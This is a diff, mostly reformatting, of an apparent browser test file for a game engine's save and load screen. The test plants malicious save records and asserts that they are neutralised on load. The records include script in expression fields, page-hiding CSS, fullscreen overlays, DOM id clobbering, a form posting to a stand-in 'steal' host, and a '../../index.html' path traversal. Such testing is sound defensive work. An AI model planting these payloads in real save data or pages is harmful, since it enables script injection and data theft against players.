@@ -36,59 +36,74 @@ const CASES: { name: string; links: ('north' | 'south')[] }[] = [
 
 /** Plants the case into slot 0 in the page, through the engine's writer. */
 function plant(page: Page, name: string): Promise<void> {
-  return evalKag(page, (kag, name) => {
-    // the menu's own writer, private to it, plants what no save would write
-    const menu = kag.menu as unknown as MenuInternals;
-    const slots = menu.getSaveData();
-    const r = slots.data[0];
-    const run = 'window.__pwned = (window.__pwned || 0) + 1, document.title = "PWNED"';
-    const addTo = (markup: string, extra: string) => markup.replace(/<\/div>$/, extra + '</div>');
-    // The engine's own table of click actions; a record of an older version has none to forge.
-    const north = () => Object.values(r.event_arming ?? {}).find((e) => e.pm.name === 'to_north') ?? { pm: {} };
-    const markPm = (markup: string, change: (pm: Record<string, string>) => void) => {
-      const t = document.createElement('template');
-      t.innerHTML = markup;
-      for (const el of Array.from(t.content.querySelectorAll('.to_north'))) {
-        const pm = JSON.parse(el.getAttribute('data-event-pm')!) as Record<string, string>;
-        change(pm);
-        el.setAttribute('data-event-pm', JSON.stringify(pm));
+  return evalKag(
+    page,
+    (kag, name) => {
+      // the menu's own writer, private to it, plants what no save would write
+      const menu = kag.menu as unknown as MenuInternals;
+      const slots = menu.getSaveData();
+      const r = slots.data[0];
+      const run = 'window.__pwned = (window.__pwned || 0) + 1, document.title = "PWNED"';
+      const addTo = (markup: string, extra: string) => markup.replace(/<\/div>$/, extra + '</div>');
+      // The engine's own table of click actions; a record of an older version has none to forge.
+      const north = () => Object.values(r.event_arming ?? {}).find((e) => e.pm.name === 'to_north') ?? { pm: {} };
+      const markPm = (markup: string, change: (pm: Record<string, string>) => void) => {
+        const t = document.createElement('template');
+        t.innerHTML = markup;
+        for (const el of Array.from(t.content.querySelectorAll('.to_north'))) {
+          const pm = JSON.parse(el.getAttribute('data-event-pm')!) as Record<string, string>;
+          change(pm);
+          el.setAttribute('data-event-pm', JSON.stringify(pm));
+        }
+        return t.innerHTML;
+      };
+      switch (name) {
+        case 'expression marks':
+          r.layer.layer_free = addTo(
+            markPm(r.layer.layer_free, (pm) => {
+              pm.preexp = run;
+              pm.exp = run;
+            }),
+            `<div class="event-setting-element" data-event-tag="glink" data-event-pm='{"preexp":"${run.replace(/"/g, '\\"')}"}'>x</div>`,
+          );
+          north().pm.preexp = run;
+          north().pm.exp = run;
+          north().pm.cond = run;
+          break;
+        case 'style':
+          r.layer.map_layer_fore.base = addTo(
+            r.layer.map_layer_fore.base,
+            '<style>#ombrel_base, body *{visibility:hidden!important}</style><svg><style>body{display:none}</style></svg>',
+          );
+          break;
+        case 'overlay':
+          r.layer.map_layer_fore.message0 = addTo(
+            r.layer.map_layer_fore.message0,
+            '<div class="overlay" style="position:fixed;inset:0;z-index:2147483647;background:black"></div>' +
+              '<div class="overlay" style="position:absolute;left:0px;top:0px;width:800px;height:600px;z-index:2147483647;background:black"></div>',
+          );
+          break;
+        case 'clobbering ids':
+          r.layer.map_layer_fore.base = addTo(
+            r.layer.map_layer_fore.base,
+            '<img id="cordova"><p id="ombrel_key_help">偽の説明</p><img name="querySelector">',
+          );
+          break;
+        case 'forms':
+          r.layer.map_layer_fore.base = addTo(
+            r.layer.map_layer_fore.base,
+            '<form action="https://example.invalid/steal"><input name="q" value="x"><button>送信</button></form>',
+          );
+          break;
+        case 'path traversal':
+          north().pm.storage = '../../index.html';
+          r.layer.layer_free = markPm(r.layer.layer_free, (pm) => (pm.storage = '../../index.html'));
+          break;
       }
-      return t.innerHTML;
-    };
-    switch (name) {
-      case 'expression marks':
-        r.layer.layer_free = addTo(markPm(r.layer.layer_free, (pm) => {
-          pm.preexp = run;
-          pm.exp = run;
-        }), `<div class="event-setting-element" data-event-tag="glink" data-event-pm='{"preexp":"${run.replace(/"/g, '\\"')}"}'>x</div>`);
-        north().pm.preexp = run;
-        north().pm.exp = run;
-        north().pm.cond = run;
-        break;
-      case 'style':
-        r.layer.map_layer_fore.base = addTo(r.layer.map_layer_fore.base,
-          '<style>#ombrel_base, body *{visibility:hidden!important}</style><svg><style>body{display:none}</style></svg>');
-        break;
-      case 'overlay':
-        r.layer.map_layer_fore.message0 = addTo(r.layer.map_layer_fore.message0,
-          '<div class="overlay" style="position:fixed;inset:0;z-index:2147483647;background:black"></div>' +
-          '<div class="overlay" style="position:absolute;left:0px;top:0px;width:800px;height:600px;z-index:2147483647;background:black"></div>');
-        break;
-      case 'clobbering ids':
-        r.layer.map_layer_fore.base = addTo(r.layer.map_layer_fore.base,
-          '<img id="cordova"><p id="ombrel_key_help">偽の説明</p><img name="querySelector">');
-        break;
-      case 'forms':
-        r.layer.map_layer_fore.base = addTo(r.layer.map_layer_fore.base,
-          '<form action="https://example.invalid/steal"><input name="q" value="x"><button>送信</button></form>');
-        break;
-      case 'path traversal':
-        north().pm.storage = '../../index.html';
-        r.layer.layer_free = markPm(r.layer.layer_free, (pm) => (pm.storage = '../../index.html'));
-        break;
-    }
-    menu.write('_ombrel_data', slots);
-  }, name);
+      menu.write('_ombrel_data', slots);
+    },
+    name,
+  );
 }
 
 async function openLoadScreen(page: Page): Promise<void> {
@@ -112,7 +127,8 @@ async function loadAndCheck(page: Page, name: string, links: string[]): Promise<
     keyHelp: Array.from(document.querySelectorAll('#ombrel_key_help')).filter((el) => el.closest('.layer')).length,
     styles: document.querySelectorAll('#ombrel_base style').length,
     forms: document.querySelectorAll('#ombrel_base form, #ombrel_base button').length,
-    fixed: Array.from(document.querySelectorAll<HTMLElement>('#ombrel_base *')).filter((el) => getComputedStyle(el).position === 'fixed').length,
+    fixed: Array.from(document.querySelectorAll<HTMLElement>('#ombrel_base *')).filter((el) => getComputedStyle(el).position === 'fixed')
+      .length,
     querySelector: typeof document.querySelector,
   }));
   expect(state).toEqual({ pwned: undefined, cordova: 'undefined', keyHelp: 0, styles: 0, forms: 0, fixed: 0, querySelector: 'function' });
@@ -124,7 +140,10 @@ async function loadAndCheck(page: Page, name: string, links: string[]): Promise<
   await expect(page.locator('.glink_button')).toHaveCount(2);
   for (const link of ['north', 'south']) {
     const box = (await page.locator('.to_' + link).boundingBox())!;
-    const hit = await page.evaluate(({ x, y }) => document.elementFromPoint(x, y)?.closest('.glink_button')?.className ?? '', { x: box.x + box.width / 2, y: box.y + box.height / 2 });
+    const hit = await page.evaluate(({ x, y }) => document.elementFromPoint(x, y)?.closest('.glink_button')?.className ?? '', {
+      x: box.x + box.width / 2,
+      y: box.y + box.height / 2,
+    });
     expect(hit, link + ' is on top where it is drawn').toContain('to_' + link);
   }
   const target = links[links.length - 1];
